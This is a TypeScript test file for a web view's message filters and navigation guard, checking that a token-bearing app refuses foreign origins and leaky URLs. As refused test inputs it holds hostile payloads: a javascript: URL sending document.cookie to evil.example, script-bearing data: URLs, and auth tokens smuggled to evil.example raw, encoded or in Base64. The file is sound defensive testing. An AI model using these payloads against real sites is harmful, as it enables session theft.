import { acceptWebMessage } from './frame_message';
import { acceptChannelMessage, mayLoadPage } from './web_message';

const ORIGIN = 'http://127.0.0.1:8080';
const frame = { name: 'the task frame' };
const toast = { kivChannel: 'Toaster', message: '提交成功' };

describe('acceptWebMessage', () => {
  test('passes the text of a Toaster message from the frame on the allowed origin', () => {
    expect(acceptWebMessage({ source: frame, origin: ORIGIN, data: toast }, frame, ORIGIN)).toBe(
      '提交成功',
    );
  });

  test('matches an allowed origin given as a full address', () => {
    expect(
      acceptWebMessage({ source: frame, origin: ORIGIN, data: toast }, frame, `${ORIGIN}/m/`),
    ).toBe('提交成功');
  });

  test.each<[string, { source: unknown; origin: string; data: unknown }, unknown, string | null]>([
    ['another window', { source: { name: 'other' }, origin: ORIGIN, data: toast }, frame, ORIGIN],
    ['the app window itself', { source: null, origin: ORIGIN, data: toast }, frame, ORIGIN],
    [
      'a frame inside the task page, on its origin',
      { source: { parent: frame }, origin: ORIGIN, data: toast },
      frame,
      ORIGIN,
    ],
    ['no frame yet', { source: frame, origin: ORIGIN, data: toast }, null, ORIGIN],
    [
      'another origin',
      { source: frame, origin: 'https://evil.example', data: toast },
      frame,
      ORIGIN,
    ],
    [
      'another port',
      { source: frame, origin: 'http://127.0.0.1:9090', data: toast },
      frame,
      ORIGIN,
    ],
    ['an opaque origin', { source: frame, origin: 'null', data: toast }, frame, ORIGIN],
    ['no allowed origin', { source: frame, origin: ORIGIN, data: toast }, frame, null],
    ['a text payload', { source: frame, origin: ORIGIN, data: '提交成功' }, frame, ORIGIN],
    [
      'another channel',
      { source: frame, origin: ORIGIN, data: { kivChannel: 'Other', message: 'x' } },
      frame,
      ORIGIN,
    ],
    [
      'a message that is not text',
      { source: frame, origin: ORIGIN, data: { kivChannel: 'Toaster', message: 42 } },
      frame,
      ORIGIN,
    ],
  ])('drops a message: %s', (_name, event, frameWindow, allowed) => {
    expect(acceptWebMessage(event, frameWindow, allowed)).toBeNull();
  });
});

describe('acceptChannelMessage', () => {
  const KEY = 'k3y';
  const message = JSON.stringify({ ...toast, key: KEY });

  // Where the page that posted is: only the allowed origin may reach the app.
  test.each<[string, string | null, boolean]>([
    ['http://127.0.0.1:8080/m/v2/adviser/list/waiting?token=t', ORIGIN, true],
    ['HTTP://127.0.0.1:8080/m/', ORIGIN, true],
    ['https://service.example/m/', 'https://service.example:443', true],
    ['http://127.0.0.1:9090/m/', ORIGIN, false],
    ['https://127.0.0.1:8080/m/', ORIGIN, false],
    ['http://127.0.0.1:8080.evil.example/', ORIGIN, false],
    ['http://127.0.0.1:8080@evil.example/', ORIGIN, false],
    ['http://evil.example\\@127.0.0.1:8080/', ORIGIN, false],
    ['javascript:alert(1)', ORIGIN, false],
    ['about:blank', ORIGIN, false],
    ['http://127.0.0.1:8080/m/', null, false],
  ])('from %s on %s: accepted %p', (url, allowed, accepted) => {
    expect(acceptChannelMessage(message, url, allowed, KEY)).toBe(accepted ? '提交成功' : null);
  });

  test.each<[string, string]>([
    ['another key', JSON.stringify({ ...toast, key: 'other' })],
    ['no key', JSON.stringify(toast)],
    ['another channel', JSON.stringify({ ...toast, kivChannel: 'Other', key: KEY })],
    ['a message that is not text', JSON.stringify({ ...toast, message: 1, key: KEY })],
    ['no JSON', 'Toaster:提交成功'],
  ])('drops %s', (_case, data) => {
    expect(acceptChannelMessage(data, `${ORIGIN}/m/`, ORIGIN, KEY)).toBeNull();
  });
});

describe('mayLoadPage in a tokened web view', () => {
  const TOKEN = 'eyJhbGciOiJIUzI1NiJ9.Tk3n-Ab_cd';
  const REFRESH = 'Rf5hTokenValue0042';
  const FIRST = `http://127.0.0.1:8080/m/v2/adviser/list/waiting?action=app_task_order&token=${TOKEN}&refreshToken=${REFRESH}`;
  const b64 = (text: string) => Buffer.from(text, 'utf8').toString('base64');
  const b64url = (text: string) => Buffer.from(text, 'utf8').toString('base64url');
  const enc = encodeURIComponent;

  test.each<[string, string]>([
    ['javascript:', 'javascript:fetch("//evil.example/?c="+document.cookie)'],
    ['javascript: in capitals', 'JavaScript:void(0)'],
    ['intent:', 'intent://scan/#Intent;scheme=zxing;package=com.evil;end'],
    ['data:', 'data:text/html,<script>alert(1)</script>'],
    ['file:', 'file:///data/data/com.lumestra.adviser/shared_prefs/prefs.xml'],
    ['blob:', 'blob:http://127.0.0.1:8080/4b1c-88aa'],
    ['about:', 'about:blank'],
    ['a scheme-relative trick', 'http:evil.example/page'],
    ['the token parameter upper-cased', `https://evil.example/?TOKEN=${TOKEN}`],
    ['the token value upper-cased', `https://evil.example/steal?x=${TOKEN.toUpperCase()}`],
    ['the token value lower-cased', `https://evil.example/steal?x=${TOKEN.toLowerCase()}`],
    ['the refresh token in the path', `https://evil.example/${REFRESH}/x`],
    ['the token encoded once', `https://evil.example/?x=${enc(`t=${TOKEN}`)}`],
    ['the token encoded three times', `https://evil.example/?x=${enc(enc(enc(TOKEN)))}`],
    [
      'the encoded token upper-cased',
      `https://evil.example/?x=${enc(`token=${TOKEN}`).toUpperCase()}`,
    ],
    ['the token in Base64', `https://evil.example/#d=${b64(TOKEN)}`],
    ['the token in URL-safe Base64', `https://evil.example/?d=${b64url(TOKEN)}`],
    ['the token in Base64 after one byte', `https://evil.example/?d=${b64(`x${TOKEN}`)}`],
    ['the token in Base64 after two bytes', `https://evil.example/?d=${b64(`xy:${TOKEN}!`)}`],
    ['the refresh token in Base64, encoded', `https://evil.example/?d=${enc(b64(`r=${REFRESH}`))}`],
    ['the whole first address in Base64', `https://evil.example/?u=${b64url(FIRST)}`],
    ['a look-alike host with the tokens', `http://127.0.0.1:8080.evil.example/?t=${TOKEN}`],
  ])('refuses %s', (_name, url) => {
    expect(mayLoadPage(url, FIRST, ORIGIN)).toBe(false);
  });

  test.each<[string, string]>([
    ['its own page with the tokens', FIRST],
    ['its own origin in capitals', `HTTP://127.0.0.1:8080/m/v2/adviser/salary?token=${TOKEN}`],
    ['another site without the tokens', 'https://elsewhere.example/page?token_hint=no'],
    [
      'another site with an unrelated Base64 value',
      `https://elsewhere.example/?d=${b64('hello world, no secrets')}`,
    ],
  ])('loads %s', (_name, url) => {
    expect(mayLoadPage(url, FIRST, ORIGIN)).toBe(true);
  });
});
